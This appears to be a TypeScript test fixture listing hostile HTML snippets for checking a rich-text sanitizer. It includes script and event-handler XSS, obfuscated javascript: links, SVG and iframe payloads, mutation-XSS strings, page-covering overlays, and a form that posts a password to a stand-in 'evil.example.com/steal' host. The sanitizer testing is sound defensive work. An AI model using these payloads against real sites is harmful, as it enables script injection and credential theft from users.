// Hostile rich text, as a compromised server or editor could send it. Each entry tries to run
// script, navigate the app, or draw over the app outside the rich-text box. The mutation strings
// come last: their unclosed elements take in whatever follows them.
export const HOSTILE_RICH_TEXT: { name: string; html: string }[] = [
  { name: 'script', html: '<script>window.__pwned="script"</script>' },
  { name: 'event handler', html: '<img src="x" onerror="window.__pwned=\'onerror\'"><p onclick="window.__pwned=\'onclick\'">点我</p>' },
  { name: 'javascript: link in mixed case', html: '<a href="JaVaScRiPt:window.__pwned=\'link\'">链接</a>' },
  { name: 'javascript: link with entities', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">实体</a><a href="java&#x09;script:window.__pwned=2">制表</a>' },
  { name: 'svg onload', html: '<svg onload="window.__pwned=\'svg\'"><circle r="10"/></svg><svg><animate onbegin="window.__pwned=\'anim\'" attributeName="x" dur="1s"/></svg>' },
  { name: 'iframe, object, embed, srcdoc', html: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><iframe src="javascript:parent.__pwned=2"></iframe><object data="javascript:window.__pwned=3"></object><embed src="javascript:window.__pwned=4">' },
  { name: 'style sheet', html: '<style>body{display:none} *{color:red!important}</style><p>样式</p>' },
  { name: 'CSS expression and url(javascript:)', html: '<p style="width:expression(window.__pwned=1);background:url(javascript:window.__pwned=2)">表达式</p><div style="background-image:url(&quot;javascript:window.__pwned=3&quot;)">背景</div>' },
  { name: 'form', html: '<form action="https://evil.example.com/steal"><input name="pw" value="x"><button formaction="javascript:window.__pwned=1">提交</button></form>' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example.com/">' },
  { name: 'base', html: '<base href="https://evil.example.com/"><a href="/pages/login/login">相对</a>' },
  { name: 'fixed overlay', html: '<div style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red" data-test="overlay">覆盖</div>' },
  { name: 'absolutely placed picture', html: '<img src="/static/common/store.png" style="position:absolute;top:-500px;left:-200px;width:2000px" data-test="escaped-picture">' },
  { name: 'negative margins and transform', html: '<p style="margin-top:-400px;margin-left:-50px;transform:translateY(-300px) scale(5)">移走</p><div style="float:left;margin:-1000px 0 0 0">浮动</div>' },
  { name: 'a class of the app', html: '<div class="ion-page platform-toast-mask">类名</div>' },
  { name: 'an https link in the app window', html: '<a href="https://evil.example.com/" target="_self">外链</a>' },
  { name: 'mutation XSS', html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'mxss1\'>"></noscript><math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=\'mxss2\'>' },
  { name: 'mutation XSS through a template', html: '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=window.__pwned=\'mxss3\' src=x>">' },
]
